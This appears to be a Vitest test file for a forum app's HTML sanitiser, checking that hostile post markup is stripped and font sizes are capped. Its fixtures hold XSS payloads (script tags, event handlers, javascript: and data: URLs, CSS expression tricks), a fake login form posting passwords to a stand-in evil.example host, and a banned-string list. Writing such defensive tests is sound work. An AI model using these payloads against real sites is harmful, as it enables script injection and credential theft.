// @vitest-environment jsdom
import fc from 'fast-check'
import { describe, expect, it } from 'vitest'
import { APP_ATTRS, filterStyle, MEDIA_ATTR, MEDIA_SOURCES_ATTR, sanitizeHtml, WEB_VIEW_ATTR } from './sanitize'

/** Parses the output to check what a browser would build from it. */
function dom(html: string): HTMLElement {
  // The holder is never attached to the page, and scripts that come in through innerHTML do not
  // run, so even a bad output can be examined here.
  const holder = document.createElement('div')
  holder.innerHTML = html
  return holder
}

/**
 * Pairs of a name, which completes the test title, and an input. The list is used twice, for the
 * search for banned strings and for the second pass over the output, so a new row is covered by
 * both. A row that brings a new kind of harm also needs its telltale string in the banned list, or
 * the first test proves nothing about it.
 */
const hostile: Array<[string, string]> = [
  ['a script', '<p>hi</p><script>alert(1)</script>'],
  ['an onerror handler', '<img src="x.png" onerror="alert(1)">'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a mixed-case, spaced javascript: link', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
  ['a javascript: link with a tab inside', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['a style element', '<style>body{display:none}</style><p>text</p>'],
  ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期</div>'],
  ['a fake login form', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button formaction="https://evil.example">登录</button><textarea></textarea><select><option>1</option></select></form>'],
  ['svg with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['svg with an onload', '<svg onload="alert(1)"></svg>'],
  ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['an iframe of a script address', '<iframe src="javascript:alert(1)"></iframe>'],
  ['an iframe of a data address', '<iframe srcdoc="<script>alert(1)</script>" src="data:text/html,x"></iframe>'],
  ['an image from a script address', '<img src="javascript:alert(1)">'],
  ['an image from a non-image data address', '<img src="data:text/html;base64,PHNjcmlwdD4=">'],
  ['a style with url()', '<p style="color:red;background:url(https://evil.example/t.gif)">x</p>'],
  ['a style with expression()', '<p style="color: expression(alert(1))">x</p>'],
  ['a style hiding url() behind an escape', '<p style="background-color: u\\72l(x)">x</p>'],
  ['an object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['a meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
  ['a class borrowing the app\'s overlay', '<div class="van-overlay" id="app">x</div>'],
  ['a link with a ping and a target', '<a href="https://a.example" ping="https://evil.example" target="_self">x</a>'],
  ['an autoplaying video with a remote source and poster', '<video autoplay preload="auto" src="https://t.example/v.mp4" poster="https://t.example/p.jpg" onplay="alert(1)"></video>'],
  ['an autoplaying audio with a remote source', '<audio autoplay loop src="https://t.example/a.mp3"></audio>'],
  ['a table background', '<table background="https://t.example/pixel.gif"><tr><td background="https://t.example/p2.gif">x</td></tr></table>'],
]

/** The output with the app's own marks taken off, as a second pass reads it (serialised attributes are always quoted). */
function withoutMarks(html: string): string {
  // Takes the blank before the attribute as well, so the rest matches character for character.
  // Stopping at the next quote is enough, since serialising escapes the quotes inside a value,
  // such as those of the JSON sources. The equals sign keeps data-media from matching the first
  // half of data-media-sources.
  return html.replace(new RegExp(`\\s(?:${APP_ATTRS.join('|')})="[^"]*"`, 'g'), '')
}

describe('sanitizeHtml', () => {
  it.each(hostile)('leaves nothing harmful of %s', (_case, input) => {
    const output = sanitizeHtml(input)
    // Tag names, attribute names and address schemes ignore case, so the search does too.
    const lower = output.toLowerCase()
    // These are plain substrings looked up in the whole output, visible text and addresses
    // included. A row whose kept link had uid=3 in it would fail on id=, for example. The equals
    // sign in background= lets the permitted background-color pass.
    for (const banned of ['<script', 'onerror', 'onload', 'onplay', 'javascript:', 'vbscript:', '<style', 'position', '<form', '<input', '<button', '<textarea', '<select', '<svg', '<math', '<iframe', '<object', '<embed', '<meta', '<base', 'url(', 'expression', 'class=', 'id=', 'ping=', 'srcdoc', 'data:text', '<video', '<audio', 'autoplay', 'poster', 'background='])
      expect(lower).not.toContain(banned)
    // Only links that kept an address are looked at; one that lost its href gets no target either.
    for (const link of dom(output).querySelectorAll('a[href]')) {
      expect(link.getAttribute('target')).toBe('_blank')
      expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    }
  })

  it('keeps the text of a removed form, so nothing the server wrote is silently lost', () => {
    // Only the form's tags and the input go; the label inside is kept in the place where the form
    // stood.
    expect(dom(sanitizeHtml('<form><label>用户名</label><input></form>')).textContent).toBe('用户名')
  })

  it('turns an iframe into a link to its address that the web view opens', () => {
    const links = dom(sanitizeHtml('<p>视频：<iframe src="https://video.example/embed/7?a=1&amp;b=2"></iframe></p><iframe src="//player.example/x"></iframe>'))
      .querySelectorAll('a')
    // An address that starts with two slashes gets https in front, so the link does not depend on
    // the scheme of the page it is shown in.
    expect([...links].map(link => [link.getAttribute('href'), link.textContent, link.hasAttribute('data-web-view'), link.getAttribute('target')])).toEqual([
      ['https://video.example/embed/7?a=1&b=2', '打开网页', true, '_blank'],
      ['https://player.example/x', '打开网页', true, '_blank'],
    ])
  })

  it.each([
    ['https://site.example/thread-7-1-1.html', true],
    ['http://site.example/a', true],
    ['mailto:admin@site.example', true],
    ['tel:10086', true],
    ['forum.php?mod=viewthread&tid=7', true],
    ['/home.php?uid=3', true],
    ['#top', true],
    ['ftp://files.example/x', false],
    ['sms:10086', false],
    ['file:///etc/passwd', false],
    [' JaVaScRiPt:alert(1)', false],
  ])('keeps the link %s: %s', (href, kept) => {
    // The anchor has to survive even when its address does not, so the link's text stays readable.
    // A kept address comes back exactly as written: relative ones are not resolved.
    const link = dom(sanitizeHtml(`<a href="${href}">x</a>`)).querySelector('a')!
    expect(link.getAttribute('href')).toBe(kept ? href : null)
    expect(link.hasAttribute('target')).toBe(kept)
  })

  it.each([
    ['https://site.example/a.jpg', true],
    ['/data/attachment/forum/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:text/html,x', false],
    ['javascript:alert(1)', false],
    ['ftp://files.example/a.jpg', false],
  ])('keeps the picture %s: %s', (src, kept) => {
    // As with links, a refused address costs the picture its src but not its element. Among data
    // addresses the png is kept and the HTML one is not.
    expect(dom(sanitizeHtml(`<img src="${src}" alt="a">`)).querySelector('img')!.getAttribute('src')).toBe(kept ? src : null)
  })

  it('keeps the allowed inline styles and drops every other property', () => {
    const output = sanitizeHtml('<p style="COLOR: #f00; background-color: rgb(1, 2, 3); font-size: 18px; font-weight: bold; text-align: center; text-decoration: underline; position: absolute; top: 0; display: none; background-image: url(x.png)">x</p><span style="margin: 0">y</span>')
    // Property names come out in lower case and the declarations keep their order, joined by a
    // semicolon and a blank with none at the end.
    expect(dom(output).querySelector('p')!.getAttribute('style'))
      .toBe('color: #f00; background-color: rgb(1, 2, 3); font-size: 18px; font-weight: bold; text-align: center; text-decoration: underline')
    // When no declaration is left the attribute goes altogether, rather than staying empty.
    expect(dom(output).querySelector('span')!.hasAttribute('style')).toBe(false)
  })

  it('keeps ordinary post markup, its pictures sending no referrer', () => {
    // The output is compared as a string, so the post is written just as a browser serialises it,
    // with an explicit tbody and double quotes. Otherwise the parser's own tidying would look like
    // a change made by the sanitiser.
    const post = '<p>第一段<br><strong>粗体</strong> <em>斜体</em></p><blockquote>引用</blockquote><table><tbody><tr><td>格</td></tr></tbody></table><ul><li>一</li></ul><img src="https://site.example/a.jpg" alt="图" width="300">'
    // pictures tell their hosts nothing, load as they near the screen and decode off the main thread
    expect(sanitizeHtml(post)).toBe(post.replace('width="300">', 'width="300" referrerpolicy="no-referrer" loading="lazy" decoding="async">'))
    // The post's eager loading is overridden. The expected order also shows that its attribute is
    // removed first and set anew: setting it in place would have left it ahead of referrerpolicy.
    expect(sanitizeHtml('<img src="/b.png" loading="eager">')).toBe('<img src="/b.png" referrerpolicy="no-referrer" loading="lazy" decoding="async">')
  })

  it('turns a video or audio into a link that plays it on a tap: nothing autoplays or loads first', () => {
    // Three media elements give two links. The first video loses its script source and keeps the
    // other two addresses, its own src leading; the audio's relative address is resolved against
    // the page; the last video has no usable address left and disappears.
    const output = dom(sanitizeHtml('<p><video autoplay preload="auto" poster="https://cdn.example/p.jpg" src="https://media.example/v.mp4"><source src="https://media.example/v.webm" type="video/webm"><source src="javascript:alert(1)">旧浏览器看不了</video></p><audio autoplay><source src="/music/a.mp3" type="audio/mpeg"></audio><video autoplay src="javascript:alert(1)"></video>'))
    expect(output.querySelectorAll('video, audio, source')).toHaveLength(0)
    const links = [...output.querySelectorAll('a')]
    // The link itself points at the first source, so it still leads somewhere when it is not
    // handled as media.
    expect(links.map(link => [link.getAttribute('href'), link.getAttribute(MEDIA_ATTR), JSON.parse(link.getAttribute(MEDIA_SOURCES_ATTR)!), link.textContent])).toEqual([
      ['https://media.example/v.mp4', 'video', [{ src: 'https://media.example/v.mp4' }, { src: 'https://media.example/v.webm', type: 'video/webm' }], '播放视频（media.example）'],
      [new URL('/music/a.mp3', document.baseURI).href, 'audio', [{ src: new URL('/music/a.mp3', document.baseURI).href, type: 'audio/mpeg' }], `播放音频（${new URL(document.baseURI).host}）`],
    ])
    // The text inside the video is meant for browsers that cannot play it, and goes with the
    // element.
    expect(output.textContent).not.toContain('旧浏览器')
  })

  // The marks make the view open a link in the app's own screen or play it, so they must come from
  // the sanitiser's rewriting alone. The rows vary how a post might write them: without a value,
  // with well-formed sources, on another element, and in capitals, which the HTML parser turns
  // into lower case.
  it.each([
    ['a link of the post marked as a frame', `<a href="https://phish.example/login" ${WEB_VIEW_ATTR}>官方活动</a>`],
    ['a link of the post marked as media', `<a href="https://phish.example/" ${MEDIA_ATTR}="video" ${MEDIA_SOURCES_ATTR}='[{"src":"https://phish.example/x"}]'>播放</a>`],
    ['a mark on some other element', `<p ${WEB_VIEW_ATTR}="" ${MEDIA_ATTR}="audio">x</p>`],
    ['a mark in upper case', `<a href="https://phish.example/" DATA-WEB-VIEW>x</a>`],
  ])('drops the app\'s own link attributes from the server\'s HTML: %s', (_case, input) => {
    const output = sanitizeHtml(input)
    for (const name of APP_ATTRS)
      expect(output).not.toContain(name)
  })

  // A second pass cannot tell the marks it made itself from marks in the server's HTML, and so
  // drops them. Plain idempotence therefore does not hold; what holds is that the second result
  // equals the first one without its marks.
  it('changes nothing but drop the app\'s own marks when run on its own output', () => {
    for (const [, input] of hostile)
      expect(sanitizeHtml(sanitizeHtml(input))).toBe(withoutMarks(sanitizeHtml(input)))

    // Many of the pieces are unbalanced on purpose. Joined at random they give unclosed and stray
    // tags, links within links and tables cut short, which the parser repairs by moving or adding
    // elements. Output that the parser would rearrange on the next reading shows up as a
    // difference between the two passes.
    const fragment = fc.constantFrom(
      '<a href="https://a.example/x">',
      '<a href=" javascript:alert(1)">',
      '<a target="_self" href="/p">',
      '</a>',
      '<iframe src="https://v.example/e">',
      '</iframe>',
      '<p style="color:red;position:fixed">',
      '<span style="font-size: 12px ; text-align:left">',
      '</p>',
      '<img src="data:image/gif;base64,R0lGOD" onerror="x()">',
      '<svg><a>',
      '<form><input>',
      '<b>',
      'text & more',
      '<!-- comment -->',
      '<table><tr><td>',
      '<video autoplay src="https://m.example/v.mp4">',
      '</video>',
      `<a ${WEB_VIEW_ATTR} href="https://x.example">`,
      '<span style="font-size: 9999px">',
    )
    fc.assert(fc.property(fc.array(fragment, { maxLength: 12 }), (parts) => {
      const input = parts.join('')
      const once = sanitizeHtml(input)
      expect(sanitizeHtml(once)).toBe(withoutMarks(once))
      // the marks come from the app's rewriting only: one per frame or video it replaced
      const marked = dom(once).querySelectorAll(`[${WEB_VIEW_ATTR}], [${MEDIA_ATTR}]`).length
      // Counts the frames and videos in the input that could have become a marked link. The bound
      // is an upper one, because a video nested in another goes with the outer one's content. The
      // piece that carries a mark of its own adds nothing to this count, so a mark let through
      // from it can push the total over the bound.
      const replaced = dom(input).querySelectorAll('iframe[src^="https:"], video[src^="https:"]').length
      expect(marked).toBeLessThanOrEqual(replaced)
    }), { numRuns: 300 })
  })
})

describe('filterStyle', () => {
  // A declaration is kept or dropped as a whole. Quotes, comments, var(), env() and calc() each
  // cost it its place, also when nested in a colour function or written in capitals, while a
  // repeated property stays twice and important is kept. The -webkit- row shows that ending in
  // color is not enough for a property name.
  it.each([
    ['color:red', 'color: red'],
    ['  font-weight :  700 ; ', 'font-weight: 700'],
    ['color: red !important', 'color: red !important'],
    ['color: "red"', ''],
    ['background-color: /* x */ red', ''],
    ['color: red; color: blue', 'color: red; color: blue'],
    ['text-decoration: underline wavy red', 'text-decoration: underline wavy red'],
    ['-webkit-text-fill-color: red', ''],
    ['color: rgb(1, 2, 3); background-color: hsla(120, 50%, 50%, 0.5)', 'color: rgb(1, 2, 3); background-color: hsla(120, 50%, 50%, 0.5)'],
    ['color: var(--vek-primary)', ''],
    ['background-color: env(safe-area-inset-top)', ''],
    ['color: RGB(1, 2, CALC(3))', ''],
  ])('filters %o to %o', (input, output) => {
    expect(filterStyle(input)).toBe(output)
  })

  // Sizes are held between 10px and 40px, or 0.625rem and 2.5rem at 16px to the rem. A size within
  // the range keeps its unit: 12pt is 16px and stays, while 72pt is 96px and becomes 40px. Em and
  // percent turn into rem (150% gives 1.5rem), so that nested elements cannot multiply them beyond
  // the limit. Sizes that depend on the viewport or the parent's keyword step, calculations,
  // negative values and a bare 0 have no held value, and the declaration is dropped.
  it.each([
    ['9999px', '40px'],
    ['18px', '18px'],
    ['40px', '40px'],
    ['2px', '10px'],
    ['72pt', '40px'],
    ['12pt', '12pt'],
    ['1in', '40px'],
    ['2.5em', '2.5rem'],
    ['500em', '2.5rem'],
    ['1.2em', '1.2rem'],
    ['150%', '1.5rem'],
    ['0.1rem', '0.625rem'],
    ['xx-large', 'xx-large'],
    ['xxx-large', '2.5rem'],
    ['larger', undefined],
    ['calc(100vh*5)', undefined],
    ['100vh', undefined],
    ['50vw', undefined],
    ['10vmax', undefined],
    ['-2px', undefined],
    ['0', undefined],
    ['max(10px, 500px)', undefined],
    ['9999px !important', '40px !important'],
  ])('holds the font size %s at %s', (size, held) => {
    expect(filterStyle(`font-size: ${size}`)).toBe(held === undefined ? '' : `font-size: ${held}`)
  })

  // The line's thickness is held at 4px: 2px passes and 1em becomes 4px. A viewport or negative
  // length removes the whole declaration, so the underline goes too, not just its thickness.
  it.each([
    ['underline 9999px', 'underline 4px'],
    ['underline wavy 2px red', 'underline wavy 2px red'],
    ['underline 1em', 'underline 4px'],
    ['underline 100vh', undefined],
    ['underline -3px', undefined],
  ])('holds the lengths of text-decoration %s at %s', (value, held) => {
    expect(filterStyle(`text-decoration: ${value}`)).toBe(held === undefined ? '' : `text-decoration: ${held}`)
  })
})

describe('font sizes of the markup', () => {
  // The largest size allowed is 6, because HTML draws 7 as xxx-large, which the style filter does
  // not let through either. A signed size counts from 3 in HTML, so +9 means 12 and is held at 6,
  // and -9 means -6 and is held at 1. A value that is no number loses the attribute while the
  // element stays.
  it.each([
    ['7', '6'],
    ['+9', '6'],
    ['-9', '1'],
    ['3', '3'],
    ['huge', null],
  ])('hold <font size="%s"> at %s', (size, held) => {
    expect(dom(sanitizeHtml(`<font size="${size}">字</font>`)).querySelector('font')!.getAttribute('size')).toBe(held)
  })

  // The same limit as in the filterStyle cases, checked here through the whole sanitiser to show
  // that the style attribute really passes through that filter.
  it('keeps a thread readable with a 9999px font: the size is held at 40px', () => {
    expect(dom(sanitizeHtml('<p style="font-size:9999px">大字</p>')).querySelector('p')!.getAttribute('style')).toBe('font-size: 40px')
  })
})
